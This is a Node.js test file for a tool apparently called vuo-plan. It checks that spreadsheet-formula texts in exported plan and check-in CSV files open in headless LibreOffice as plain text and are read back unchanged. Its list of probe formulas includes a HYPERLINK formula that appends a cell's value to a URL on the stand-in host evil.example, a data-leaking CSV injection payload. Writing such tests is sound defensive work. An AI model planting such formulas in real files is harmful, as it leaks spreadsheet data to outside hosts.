// Texts from a received file that a spreadsheet would run as formulas, in an
// exchange file and a check-ins CSV as vuo-plan writes them, opened with
// LibreOffice (headless): every one is shown as text, none is run, and
// vuo-plan reads each back exactly.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { basename, join } from 'node:path';

const vuoPlan = process.env.VUO_PLAN;

const FORMULAS = [
  '=HYPERLINK("http://evil.example/?leak="&A2,"Click for help")',
  '=1300+37',
  '+4000+4',
  '-5000-5',
  '@SUM(6000,6)',
];
// What the formulas give when run.
const RESULTS = ['Click for help', '1337', '4004', '-5005', '6006', '7007'];

function run(...args) {
  const result = spawnSync(vuoPlan, args, { encoding: 'utf8' });
  assert.equal(result.status, 0, `${args.join(' ')}\n${result.stderr}`);
  return result.stdout;
}

/** Every cell of a CSV text (RFC 4180 quoting), row after row. */
function csvCells(text) {
  const cells = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted && c === '"' && text[i + 1] === '"') {
      cell += '"';
      i++;
    } else if (c === '"') {
      quoted = !quoted;
    } else if (!quoted && (c === ',' || c === '\n' || c === '\r')) {
      if (c === '\r' && text[i + 1] === '\n') i++;
      cells.push(cell);
      cell = '';
    } else {
      cell += c;
    }
  }
  cells.push(cell);
  return cells;
}

/** Every cell's value as LibreOffice Calc shows it, formulas computed. */
function openedInCalc(file, dir) {
  const out = join(dir, 'calc');
  const converted = spawnSync(
    'soffice',
    [
      `-env:UserInstallation=file://${join(dir, 'profile')}`,
      '--headless',
      '--infilter=Text - txt - csv (StarCalc):44,34,76',
      '--convert-to',
      'csv:Text - txt - csv (StarCalc):44,34,76',
      '--outdir',
      out,
      file,
    ],
    { encoding: 'utf8' },
  );
  assert.equal(converted.status, 0, `LibreOffice (tools/install-deps.sh installs it): ${converted.stderr}`);
  return csvCells(readFileSync(join(out, basename(file).replace(/\.[^.]*$/, '.csv')), 'utf8'));
}

test('formula texts are written as text that LibreOffice shows as it stands, and read back exactly', (t) => {
  const dir = mkdtempSync(join(tmpdir(), 'vuo-spreadsheet-'));
  t.after(() => rmSync(dir, { recursive: true, force: true }));
  const quoted = (text) => `"${text.replaceAll('"', '""')}"`;
  // A file as someone might send it, in the form of an earlier version.
  const plan = run('export', '--set', 'startDate=2026-03-01').split('\n');
  const rows = plan.filter((line) => /^\d+,/.test(line));
  const received = [
    ...plan.filter((line) => !/^\d+,|^# END$/.test(line)),
    ...rows.map((line, i) => {
      const formula = FORMULAS[i % FORMULAS.length];
      return line.replace(/,"[^"]*",""$/, `,${quoted(formula)},${quoted(formula)}`);
    }),
    '# CHECKINS',
    `#symptoms,${quoted('=7000+7')},"anxiety"`,
    ...FORMULAS.map((formula, i) => `#checkin,2026-03-0${i + 1},asPlanned,,,${quoted(formula)},3,4`),
    '# END',
  ].join('\n');
  writeFileSync(join(dir, 'received.vuo'), received);

  const exchange = join(dir, 'plan.vuo');
  writeFileSync(exchange, run('export', '--file', join(dir, 'received.vuo')));
  const csv = join(dir, 'check-ins.csv');
  writeFileSync(csv, run('checkins', '--file', exchange, '--csv'));

  const exchangeCells = openedInCalc(exchange, dir);
  const csvShown = openedInCalc(csv, dir);
  for (const formula of FORMULAS) {
    assert.ok(exchangeCells.includes(`\\'${formula}`), `the exchange file shows ${formula} as text`);
    assert.ok(csvShown.includes(`'${formula}`), `the CSV shows ${formula} as text`);
  }
  assert.ok(csvShown.includes("'=7000+7"), 'the symptom heading is text');
  for (const cells of [exchangeCells, csvShown]) {
    assert.deepEqual(
      RESULTS.filter((result) => cells.includes(result)),
      [],
      'no formula ran',
    );
  }

  // Read back exactly, and written again the same.
  const shown = JSON.parse(run('show', exchange, '--json'));
  shown.rows.forEach((row, i) => {
    assert.equal(row.comment, FORMULAS[i % FORMULAS.length]);
    assert.equal(row.diaryText, FORMULAS[i % FORMULAS.length]);
  });
  const checkIns = JSON.parse(run('checkins', '--file', exchange, '--json'));
  assert.deepEqual(
    checkIns.map((entry) => entry.note),
    FORMULAS,
  );
  assert.deepEqual(Object.keys(checkIns[0].ratings), ['=7000+7', 'anxiety']);
  assert.equal(run('export', '--file', exchange), readFileSync(exchange, 'utf8'));
});
